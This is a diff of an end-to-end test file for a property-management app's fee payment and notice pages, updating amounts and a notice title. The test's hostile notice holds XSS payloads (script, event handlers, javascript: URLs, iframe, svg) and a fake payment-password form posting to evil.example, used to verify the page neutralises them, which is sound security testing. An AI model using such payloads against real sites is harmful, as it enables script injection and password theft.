@@ -8,8 +8,8 @@ const RECORDS = 'pages/home/pay/payRecord/payRecord';
 const NOTICES = 'pages/home/notice/noticeList/noticeList';
 const DETAIL = 'pages/home/notice/detail/detail';
 const HOSTILE_NOTICE =
-  '<p>端午节包粽子活动报名开始。</p><script>window.__pwned = \'script\'</script>' +
-  '<img src="/pictures/news/5.jpg" onerror="window.__pwned=\'onerror\'" onload="window.__pwned=\'onload\'">' +
+  '<p>年货市集下周末开市。</p><script>window.__pwned = \'script\'</script>' +
+  '<img src="/pictures/news/new-year-market.png" onerror="window.__pwned=\'onerror\'" onload="window.__pwned=\'onload\'">' +
   '<p onclick="window.__pwned=\'onclick\'">报名方式：在物业前台登记。</p><a href="javascript:window.__pwned=\'link\'">点此报名</a>' +
   '<iframe src="javascript:parent.__pwned=\'iframe\'"></iframe><svg onload="window.__pwned=\'svg\'"><circle r="4"/></svg>' +
   '<form action="https://evil.example/steal"><input name="pwd" placeholder="请输入支付密码"></form>' +
@@ -32,10 +32,10 @@ async function toPayPage() {
   await layer(s.page, TYPES).locator('.fee-tile', { hasText: '物业费' }).click();
   const bills = layer(s.page, BILLS);
   await expect.poll(() => bills.locator('.bill').count(), { timeout: 5000 }).toBe(2);
-  expect(await bills.locator('.bills-foot__sum').innerText()).toContain('300.30');
+  expect(await bills.locator('.bills-foot__sum').innerText()).toContain('200.20');
   await bills.getByRole('button', { name: '支付（2）' }).click();
   const pay = layer(s.page, PAY);
-  await expect.poll(() => pay.locator('.pay-card__money').innerText(), { timeout: 5000 }).toContain('300.30');
+  await expect.poll(() => pay.locator('.pay-card__money').innerText(), { timeout: 5000 }).toContain('200.20');
   return pay;
 }
 
@@ -58,7 +58,8 @@ describe('property fees and notices', () => {
     // Rows of a page still sliding in have no rendered text until it is laid out.
     await expect.poll(() => records.locator('.month').first().innerText()).toContain('¥100.10');
     const first = await records.locator('.month').first().innerText();
-    expect(first).toContain('¥200.20');
+    // Both quarters of 100.10 paid just now.
+    expect(first.match(/¥100\.10/g)?.length).toBeGreaterThanOrEqual(2);
     await s.shot('fee-records');
 
     // The server holds them as paid: the bill list is empty now.
@@ -95,14 +96,14 @@ describe('property fees and notices', () => {
     // The banner takes the shape of its 750 by 300 pictures, so none of their text is cut off.
     const banner = await list.locator('.notices-banner').boundingBox();
     expect(banner!.width / banner!.height).toBeCloseTo(750 / 300, 1);
-    const entry = list.locator('.news-item', { hasText: '端午包粽子活动报名开始啦' });
+    const entry = list.locator('.news-item', { hasText: '年货市集下周末开市' });
     await expect.poll(() => entry.count(), { timeout: 5000 }).toBe(1);
     await expect.poll(() => entry.locator('.news-item__views').innerText()).toMatch(/^\d+$/);
     const before = Number(await entry.locator('.news-item__views').innerText());
     // The notice as a hostile editor might have written it: every way markup could run something.
     await s.script({
       path: '/home/getNewsPost',
-      data: { id: 5, title: '端午包粽子活动报名开始啦', cover: '/pictures/news/5.jpg', xq_title: '翠湖花园', publish_time: 1798646400, view_num: before + 1, content: HOSTILE_NOTICE },
+      data: { id: 5, title: '年货市集下周末开市', cover: '/pictures/news/new-year-market.png', xq_title: '翠湖花园', publish_time: 1798646400, view_num: before + 1, content: HOSTILE_NOTICE },
     });
     await entry.click();
 
